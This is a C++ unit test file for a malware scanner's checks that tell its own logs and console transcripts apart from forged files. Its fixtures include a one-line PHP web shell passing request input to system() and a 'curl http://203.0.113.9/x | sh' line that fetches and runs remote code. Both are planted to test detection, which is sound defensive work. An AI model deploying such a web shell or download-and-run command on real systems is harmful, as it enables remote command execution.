/*
 * Checks how the scanner recognises files it wrote itself. LineShape sorts single lines into text,
 * key-value, JSON or CSV output. CheckOwnOutput judges a whole log and CheckTranscript judges
 * saved console output, filling TranscriptFacts that TranscriptEvent turns into a log event.
 * StartsExecutable and ScriptExtension are the side checks. The long inputs go past
 * kOwnOutputFullLines, beyond which the cases show that lines are sampled and the file's end is
 * still examined.
 */
#include "scanner/ownoutput.h"

#include <gtest/gtest.h>

#include <fstream>
#include <sstream>
#include <string>

#include "log/banner.h"

namespace zorva::scanner {
namespace {

// Three text-shape lines: start-up, one alert with its fields broken out after MESSAGE, and the
// closing report.
const std::string kText =
    "2026-12-15T03:00:00Z web01/10.0.0.1 ZORVA: Info: MODULE: Init MESSAGE: ZORVA Core Version: 1.0\n"
    "2026-12-15T03:00:05Z web01/10.0.0.1 ZORVA: Alert: MODULE: Filescan MESSAGE: Malicious file found "
    "FILE: /var/www/html/uploads/img.php SCORE: 80 REASON_1: YARA rule WebShell / eval MATCHED_1: Str1: eval($_POST\n"
    "2026-12-15T03:00:09Z web01/10.0.0.1 ZORVA: Info: MODULE: Report MESSAGE: Results ALERTS: 1 WARNINGS: 0\n";
// Values sit in single quotes, and CID='case 7' holds a space that must not end the value.
const std::string kKeyValue =
    "2026-12-15T03:00:00Z web01/10.0.0.1 ZORVA: Info: MODULE='Init' MESSAGE='ZORVA Core Version: 1.0'\n"
    "2026-12-15T03:00:05Z web01/10.0.0.1 ZORVA: Alert: MODULE='Filescan' MESSAGE='Malicious file found' "
    "FILE='/tmp/x.elf' SCORE='120' CID='case 7'\n";
// One object per line, keys in sorted order, the score a bare number.
const std::string kJSON =
    R"({"hostip":"10.0.0.1","hostname":"web01","level":"Info","message":"ZORVA Core Version: 1.0","module":"Init",)"
    R"("scanner":"ZORVA","timestamp":"2026-12-15T03:00:00Z"})"
    "\n"
    R"({"file":"/tmp/x.elf","hostip":"10.0.0.1","hostname":"web01","level":"Alert","message":"Malicious file found",)"
    R"("module":"Filescan","scanner":"ZORVA","score":120,"timestamp":"2026-12-15T03:00:05Z"})"
    "\n";
// Hash, path, score: the hash is 32 lowercase hex digits or empty, a path may hold ';' or spaces,
// and the score may be negative.
const std::string kCSV =
    "5d41402abc4b2a76b9719d911017c592,/tmp/x.elf,120\n"
    ",/var/log/auth.log;old,75\n"
    "d41d8cd98f00b204e9800998ecf8427e,/srv/a b/c.php,-5\n";
// 64 bytes including its line break; the forged cases plant it.
const std::string kShell = "<?php if (isset($_REQUEST['c'])) { system($_REQUEST['c']); } ?>\n";

// A long log: every line after the fully checked part is the scanner's
// too, except where a case puts something else.
std::string longLog(size_t lines) {
  const std::string line =
      "2026-12-15T03:00:05Z web01/10.0.0.1 ZORVA: Notice: MODULE: LogScan MESSAGE: Suspicious log entry found\n";
  std::string out;
  // Reserving up front keeps logs of tens of thousands of lines from regrowing the string.
  out.reserve(line.size() * lines);
  for (size_t i = 0; i < lines; ++i) out += line;
  return out;
}

// Each near miss breaks one rule of its shape: syslog-style time, unknown level, unclosed quote,
// another scanner name, missing keys, broken JSON, uppercase hex, too few or too many fields, a
// trailing tab, empty text, or script.
TEST(OwnOutput, LineShapes) {
  struct Case {
    const char* line;
    OutputShape want;
  } cases[] = {
      {"2026-12-15T03:00:00Z web01/10.0.0.1 ZORVA: Info: MODULE: Init MESSAGE: x", OutputShape::Text},
      {"2026-12-15T03:00:00Z web01/10.0.0.1 ZORVA: Info: MODULE='Init' MESSAGE='x'", OutputShape::KeyValue},
      {R"({"level":"Info","message":"x","module":"Init","scanner":"ZORVA","timestamp":"t"})", OutputShape::JSON},
      {"5d41402abc4b2a76b9719d911017c592,/tmp/x,80", OutputShape::CSV},
      {",/tmp/x,80", OutputShape::CSV},
      // near misses
      {"Dec 15 03:00:00 web01/10.0.0.1 ZORVA: Info: MODULE: Init MESSAGE: x", OutputShape::None},
      {"2026-12-15T03:00:00Z web01/10.0.0.1 ZORVA: Fatal: MODULE: Init MESSAGE: x", OutputShape::None},
      {"2026-12-15T03:00:00Z web01/10.0.0.1 ZORVA: Info: MODULE='Init' MESSAGE='x", OutputShape::None},
      {R"({"level":"Info","message":"x","module":"Init","scanner":"OTHER","timestamp":"t"})", OutputShape::None},
      {R"({"level":"Info","scanner":"ZORVA","timestamp":"t"})", OutputShape::None},
      {R"({"level":"Info", broken)", OutputShape::None},
      {"5D41402ABC4B2A76B9719D911017C592,/tmp/x,80", OutputShape::None},
      {"5d41402abc4b2a76b9719d911017c592,/tmp/x", OutputShape::None},
      {",/tmp/x,y,80", OutputShape::None},
      {",/tmp/x,80\t", OutputShape::None},
      {"", OutputShape::None},
      {"<?php system($_GET['c']); ?>", OutputShape::None},
  };
  for (const Case& c : cases) EXPECT_EQ(LineShape(c.line), c.want) << c.line;
}

TEST(OwnOutput, ForgedAndRealFiles) {
  // Only the first line with its line break, so the header is genuine and everything after it is
  // planted.
  const std::string textHeader = kText.substr(0, kText.find('\n') + 1);
  const std::string jsonHeader = kJSON.substr(0, kJSON.find('\n') + 1);
  // The shell lands 5000 lines past the fully checked head, so the expected false needs the file's
  // end to be examined as well.
  std::string tailForged = longLog(kOwnOutputFullLines + 5000);
  tailForged += kShell;
  std::string middleForged = longLog(kOwnOutputFullLines + 30000);
  std::string planted;
  while (planted.size() < 200000) planted += kShell;
  // rfind finds the line break at or before the middle and +1 steps past it, so the planted block
  // starts on a fresh line well inside the sampled part.
  middleForged.insert(middleForged.rfind('\n', middleForged.size() / 2) + 1, planted);
  // Genuine files of each shape pass, a CSV list even without its final line break. Mixed shapes,
  // an empty line, an executable first line, or script inside, after or around genuine lines all
  // fail, as does empty text.
  struct Case {
    const char* name;
    std::string text;
    bool own;
  } cases[] = {
      {"real text log", kText, true},
      {"real key-value log", kKeyValue, true},
      {"real JSON log", kJSON, true},
      {"real CSV list", kCSV, true},
      {"real CSV list without the last line break", kCSV.substr(0, kCSV.size() - 1), true},
      {"long real log (sampled)", longLog(kOwnOutputFullLines + 40000), true},
      {"text header line + PHP", textHeader + kShell, false},
      {"CSV shape around a script", "," + kShell + ",1\n", false},
      {"script inside CSV lines", kCSV + ",<?php system($_GET['c']); ?>,1\n", false},
      {"CSV line + PHP + CSV line", kCSV + kShell + kCSV, false},
      {"JSON header + shell", jsonHeader + "curl http://203.0.113.9/x | sh\n", false},
      {"text log + JSON lines", kText + kJSON, false},
      {"text log with an empty line", kText + "\n" + kText, false},
      {"PHP tag first", "<?php\n" + kText, false},
      {"shebang first", "#!/bin/sh\n" + kCSV, false},
      {"ELF first", std::string("\x7F" "ELF") + kCSV, false},
      {"PE first", "MZ" + kCSV, false},
      {"script after the fully checked lines", tailForged, false},
      {"script in the sampled middle", middleForged, false},
      {"empty", "", false},
  };
  for (const Case& c : cases) EXPECT_EQ(CheckOwnOutput(c.text), c.own) << c.name;
}

TEST(OwnOutput, ExecutableSignatures) {
  // The "\x7F" "ELF" split keeps the hex escape from taking the E as another digit; "MZ" starts PE
  // files.
  for (const char* yes : {"<?php echo 1;", "<?PHP", "<?= $x ?>", "<? echo 1;", "#!/usr/bin/python3", "#!/usr/bin/perl",
                          "\x7F" "ELF\x02", "MZ\x90"}) {
    EXPECT_TRUE(StartsExecutable(yes)) << yes;
  }
  // "<?xml" starts with the same two bytes as the PHP short tag "<?", so telling them apart needs
  // a look past those bytes.
  for (const char* no : {"<?xml version=\"1.0\"?>", ",/tmp/x,1", "2026-12-15T03:00:00Z", "# comment", ""}) {
    EXPECT_FALSE(StartsExecutable(no)) << no;
  }
}

// The saved console output of a real run of the demo (banner, scan
// information, findings with their broken-out fields, summary, closing
// lines).
std::string realTranscript() {
  // The data directory comes from a build macro. Binary mode keeps CR bytes as they are, and a
  // missing file yields empty text that the size assertion in Transcripts rejects.
  std::ifstream in(std::string(ZORVA_TEST_DATA_DIR) + "/testdata/transcript.txt", std::ios::binary);
  std::stringstream ss;
  ss << in.rdbuf();
  return ss.str();
}

// Uses the banner functions with colour on, plus ANSI-coloured lines, one ending in CRLF and one
// with FILE on a line of its own. The cases expect a host from "Run on system" and no time.
std::string colouredTranscript() {
  log::BuildInfo build;
  build.coreSignaturesCommit = "0123456789abcdef0123456789abcdef01234567";
  build.sigmaCommit = "89abcdef0123456789abcdef0123456789abcdef";
  std::string out = log::BannerText("1.4.0", build, true, true);
  out += log::SeparatorText("Scan Info", true);
  out += "\x1b[0;37mInfo\x1b[0m Init Run on system: web01\r\n";
  out += "\x1b[1;31mAlert\x1b[0m Filescan Malicious file found \n\x1b[0;97;40mFILE\x1b[0m: /tmp/x.php SCORE: 80\n";
  return out;
}

TEST(OwnOutput, Transcripts) {
  const std::string real = realTranscript();
  ASSERT_GT(real.size(), 2000u);
  ASSERT_TRUE(StartsLikeTranscript(real));
  // Everything before "Scan Info" is banner; the forged cases keep it and replace what follows.
  const size_t afterBanner = real.find("Scan Info");
  ASSERT_NE(afterBanner, std::string::npos);
  std::string longRun = real;
  const std::string finding = "Notice LogScan Suspicious log entry found ELEMENT: GET /x?cmd=id HTTP/1.1\n";
  // kOwnOutputFullLines + 30000 finding lines push the transcript past the fully checked part, so
  // it must pass on sampled lines.
  for (size_t i = 0; i < kOwnOutputFullLines + 30000; ++i) longRun += finding;
  std::string tailForged = longRun + kShell;
  struct Case {
    const char* name;
    std::string text;
    bool transcript;
  } cases[] = {
      {"real console transcript", real, true},
      {"real transcript with CRLF line ends", [&] {
         std::string t;
         // Every LF becomes CRLF, so CR before each line break must be accepted.
         for (char c : real) t += c == '\n' ? std::string("\r\n") : std::string(1, c);
         return t;
       }(),
       true},
      {"coloured transcript captured from a terminal", colouredTranscript(), true},
      {"long transcript (sampled)", longRun, true},
      {"banner + PHP", real.substr(0, afterBanner) + kShell, false},
      {"banner + shell line", real.substr(0, afterBanner) + "curl http://203.0.113.9/x | sh\n", false},
      {"script after the fully checked lines", tailForged, false},
      {"separator of a planted width", real + "Scan Info   <?php system($_GET[1]); ?>\n", false},
      {"banner line changed", [&] {
         // Overwrites the last character before the line break on the banner line containing "
         // Fast IOC" with '$', so a single byte of fixed banner text differs.
         std::string t = real;
         const size_t at = t.find("   Fast IOC");
         t.replace(t.find('\n', at) - 1, 1, "$");
         return t;
       }(),
       false},
      {"PHP tag first", "<?php\n" + real, false},
      {"no banner: a text log", kText, false},
      {"empty", "", false},
  };
  // nullptr: no facts are wanted here.
  for (const Case& c : cases) EXPECT_EQ(CheckTranscript(c.text, nullptr), c.transcript) << c.name;
  // The two checks exclude each other: a text log has no banner, and a transcript is not accepted
  // as a log.
  EXPECT_FALSE(StartsLikeTranscript(kText));
  EXPECT_FALSE(CheckOwnOutput(real)) << "a transcript is not a log";
}

TEST(OwnOutput, TranscriptFactsNameTheRun) {
  TranscriptFacts facts;
  // Host and time come from the saved transcript itself.
  ASSERT_TRUE(CheckTranscript(realTranscript(), &facts));
  EXPECT_EQ(facts.host, "demohost");
  EXPECT_EQ(facts.time, "2026-12-16T01:50:00Z");
  // The event gets a fixed message plus scan_host and scan_time from the facts; the module and
  // path are passed in.
  const log::Event ev = TranscriptEvent(log::Module::Filescan, "/root/scan.txt", facts);
  EXPECT_EQ(log::ValueText(ev.at("message")), "File is a ZORVA console transcript");
  EXPECT_EQ(log::ValueText(ev.at("scan_host")), "demohost");
  EXPECT_EQ(log::ValueText(ev.at("scan_time")), "2026-12-16T01:50:00Z");
  TranscriptFacts none;
  ASSERT_TRUE(CheckTranscript(colouredTranscript(), &none));
  EXPECT_EQ(none.host, "web01");
  EXPECT_EQ(none.time, "");
  // An empty time leaves the scan_time key out of the event altogether.
  EXPECT_EQ(TranscriptEvent(log::Module::LogScan, "/x", TranscriptFacts{}).count("scan_time"), 0u);
}

TEST(OwnOutput, ScriptExtensions) {
  // Matching ignores case.
  for (const char* yes : {".php", ".PHP", ".phtml", ".jsp", ".cgi", ".sh", ".py", ".pl"}) {
    EXPECT_TRUE(ScriptExtension(yes)) << yes;
  }
  // The whole string must be one script extension, so ".php.bak" is not one.
  for (const char* no : {".log", ".txt", ".csv", ".json", "", ".php.bak"}) {
    EXPECT_FALSE(ScriptExtension(no)) << no;
  }
}

}  // namespace
}  // namespace zorva::scanner
